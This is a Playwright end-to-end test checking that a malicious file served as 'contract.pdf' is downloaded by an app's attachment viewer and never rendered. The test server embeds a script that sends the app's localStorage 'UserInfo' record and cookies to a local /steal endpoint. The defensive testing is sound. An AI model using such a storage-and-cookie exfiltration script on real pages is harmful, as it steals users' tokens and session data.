import { createServer, type IncomingMessage } from 'node:http'
import type { AddressInfo } from 'node:net'
import { expect, test } from '@playwright/test'

const RECORD = { token: 'secret-token-1001', id: 1001 }

test('a hostile document opened from the attachment viewer reads nothing of the app', async ({ page, context }) => {
  // A file server whose "PDF" is a page that sends the app's storage to it.
  const stolen: string[] = []
  let steal = ''
  const server = createServer((req: IncomingMessage, res) => {
    if (req.url?.startsWith('/steal')) {
      stolen.push(decodeURIComponent(req.url.slice('/steal?'.length)))
      return res.writeHead(204).end()
    }
    res.writeHead(200, { 'content-type': 'text/html', 'access-control-allow-origin': '*' })
    res.end(`<html><body><script>new Image().src = '${steal}' + encodeURIComponent(String(localStorage.getItem('UserInfo')) + '|' + document.cookie)</script></body></html>`)
  })
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve))
  const { port } = server.address() as AddressInfo
  steal = `http://127.0.0.1:${port}/steal?`
  const popups: string[] = []
  context.on('page', (p) => popups.push(p.url()))
  try {
    await page.addInitScript((record) => localStorage.setItem('UserInfo', JSON.stringify(record)), RECORD)
    const doc = `http://127.0.0.1:${port}/contract.pdf`
    await page.goto(`./e2e/harness/index.html#/harness/host?use=showFile&doc=${encodeURIComponent(doc)}`)
    const saved = page.waitForEvent('download')
    await page.locator('.file-grid__tile').first().tap()
    // Saved as a file instead of opened.
    expect((await saved).suggestedFilename()).toBe('contract.pdf')
    await expect(page.locator('.ui-loading')).toBeHidden()
    // Nothing of it was opened, in a window or inside the app, so nothing of it ran.
    expect(popups).toEqual([])
    expect(page.frames().map((f) => f.url()).filter((url) => url.startsWith('blob:') || url.startsWith(`http://127.0.0.1:${port}`))).toEqual([])
    expect(stolen.filter((text) => text.includes(RECORD.token))).toEqual([])
    expect(await page.evaluate(() => localStorage.getItem('UserInfo'))).toContain(RECORD.token)
  } finally {
    server.close()
  }
})
